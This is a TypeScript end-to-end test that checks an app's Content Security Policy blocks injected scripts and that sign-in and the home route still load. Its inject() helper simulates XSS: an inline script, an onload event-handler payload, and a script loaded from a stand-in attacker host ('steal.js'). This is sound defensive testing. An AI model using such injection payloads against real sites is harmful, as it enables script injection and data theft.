import type { Page } from 'playwright-core';
import { afterAll, afterEach, describe, expect, it } from 'vitest';
import { appUrl, closeBrowser, openApp, type AppSession } from './support/harness';
import { atSignIn, signInAs } from './pages/sign_in_steps';

let session: AppSession | undefined;
afterEach(async () => {
  await session?.close();
  session = undefined;
});
afterAll(closeBrowser);

interface Violation {
  directive: string;
  blocked: string;
}

/** Runs before the app: records every breach of the page's policy. */
function recordViolations() {
  const w = window as unknown as { __violations: Violation[] };
  w.__violations = [];
  document.addEventListener('securitypolicyviolation', (event) =>
    w.__violations.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
  );
}

const violations = (page: Page) => page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations);
const topRoute = (page: Page) => page.locator('[data-route]').last().getAttribute('data-route');

/** What an attacker's text would put into the page: an inline script, an event handler, an outside script. */
function inject() {
  const inline = document.createElement('script');
  inline.textContent = 'window.__injected = "inline script";';
  document.body.append(inline);
  document.body.insertAdjacentHTML('beforeend', '<img src="data:," onload="window.__injected = \'event handler\'">');
  const outside = document.createElement('script');
  outside.src = 'https://attacker.example.invalid/steal.js';
  document.body.append(outside);
}

describe('Content Security Policy', () => {
  it('blocks injected scripts and lets the app sign in and open home without any other breach', async () => {
    session = await openApp({ preferences: atSignIn });
    const { page } = session;
    await page.addInitScript(recordViolations);
    await page.goto(appUrl());
    await expect.poll(() => topRoute(page)).toBe('login');

    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(policy).toMatch(/script-src 'self' [^;]*/);
    expect(policy?.match(/script-src [^;]*/)?.[0]).not.toContain("'unsafe-inline'");

    await page.evaluate(inject);
    await page.waitForTimeout(300);
    expect(await page.evaluate(() => (window as unknown as { __injected?: string }).__injected)).toBeUndefined();
    expect(await violations(page)).toEqual([
      { directive: 'script-src-elem', blocked: 'inline' },
      { directive: 'script-src-attr', blocked: 'inline' },
      { directive: 'script-src-elem', blocked: 'https://attacker.example.invalid/steal.js' },
    ]);

    await signInAs(page, 'E001', 'aung');
    await expect.poll(() => topRoute(page)).toBe('home');
    await page.waitForTimeout(500);
    expect(await violations(page)).toHaveLength(3);
  });
});
